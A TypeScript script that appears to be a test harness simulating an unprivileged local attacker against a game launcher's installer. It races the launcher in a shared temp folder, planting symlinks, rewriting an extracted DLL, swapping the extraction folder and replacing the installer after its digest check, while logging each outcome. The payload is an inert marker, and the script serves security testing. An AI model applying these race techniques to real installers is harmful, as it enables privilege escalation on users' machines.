// A program of the player's that runs without rights while the launcher installs:
// it watches the shared temporary folder and, the moment a step's file appears,
// swaps it or plants a link at its name, in the shared folder and in any folder
// of the launcher's it can reach. Every attempt and its outcome go to its log.
//   node stagingAttack.js <base> <log> <victim> <stop-file>
import { appendFileSync, cpSync, existsSync, lstatSync, readdirSync, renameSync, rmSync, symlinkSync, writeFileSync } from 'node:fs';
import { join } from 'node:path';

const [base, logFile, victim, stopFile] = process.argv.slice(2);
/** Attempts that succeeded, and each outcome already logged. */
const done = new Set<string>();
const logged = new Set<string>();
const note = (text: string) => appendFileSync(logFile, `${text}\n`);

/** The planted DLL and installer: what the attacker wants to run with rights. */
const EVIL = Buffer.from('MZ planted by the watcher\n');

/** Tries `act` every round until it works; each distinct outcome is logged once. */
function attempt(key: string, act: () => void): void {
  if (done.has(key)) return;
  let line: string;
  try {
    act();
    done.add(key);
    line = `done ${key}`;
  } catch (err) {
    line = `refused ${key} ${(err as NodeJS.ErrnoException).code ?? String(err)}`;
  }
  if (!logged.has(line)) {
    logged.add(line);
    note(line);
  }
}

const present = (p: string) => { try { lstatSync(p); return true; } catch { return false; } };

/** `blind`: the folder cannot be looked into, so every name is tried without looking. */
function attack(dir: string, label: string, blind: boolean): void {
  // a link at the download's name, before the launcher opens it
  attempt(`${label} link velm-gd3d11.zip`, () => symlinkSync(victim, join(dir, 'velm-gd3d11.zip')));
  attempt(`${label} link velm-music.zip`, () => symlinkSync(victim, join(dir, 'velm-music.zip')));
  // a DLL rewritten in the extraction folder right after extraction
  const dll = join(dir, 'velm-gd3d11-extract', 'd3dcompiler_47.dll');
  if (blind || present(dll)) attempt(`${label} rewrite ${dll}`, () => writeFileSync(dll, EVIL));
  // the launcher's own file cannot be written: the folder around it is replaced by a copy that holds the DLL
  const extract = join(dir, 'velm-gd3d11-extract');
  if (blind || present(dll)) {
    attempt(`${label} swap ${extract}`, () => {
      rmSync(`${extract}.w`, { recursive: true, force: true });
      cpSync(extract, `${extract}.w`, { recursive: true });
      writeFileSync(join(`${extract}.w`, 'd3dcompiler_47.dll'), EVIL);
      renameSync(extract, `${extract}.gone`);
      renameSync(`${extract}.w`, extract);
    });
  }
  // the installer replaced once it is complete (after the digest check)
  const setup = join(dir, 'velm-systempack.exe');
  if (blind || (present(setup) && lstatSync(setup).size > 1024 * 1024)) {
    attempt(`${label} replace velm-systempack.exe`, () => {
      writeFileSync(`${setup}.new`, EVIL);
      renameSync(`${setup}.new`, setup);
    });
  }
}

function round(): void {
  attack(base, 'shared', false);
  let names: string[] = [];
  try { names = readdirSync(base); } catch { /* base gone */ }
  for (const name of names.filter((n) => n.startsWith('velm-run-'))) {
    const dir = join(base, name);
    let seen = true;
    attempt(`list ${name}`, () => {
      try { readdirSync(dir); } catch (err) { seen = false; throw err; }
    });
    attack(dir, name, !seen);
  }
}

note(`watcher uid=${process.getuid?.() ?? '-'}`);
const timer = setInterval(() => {
  if (existsSync(stopFile)) {
    clearInterval(timer);
    rmSync(stopFile, { force: true });
    note('stopped');
    return;
  }
  round();
}, 2);
setTimeout(() => clearInterval(timer), 120_000).unref();
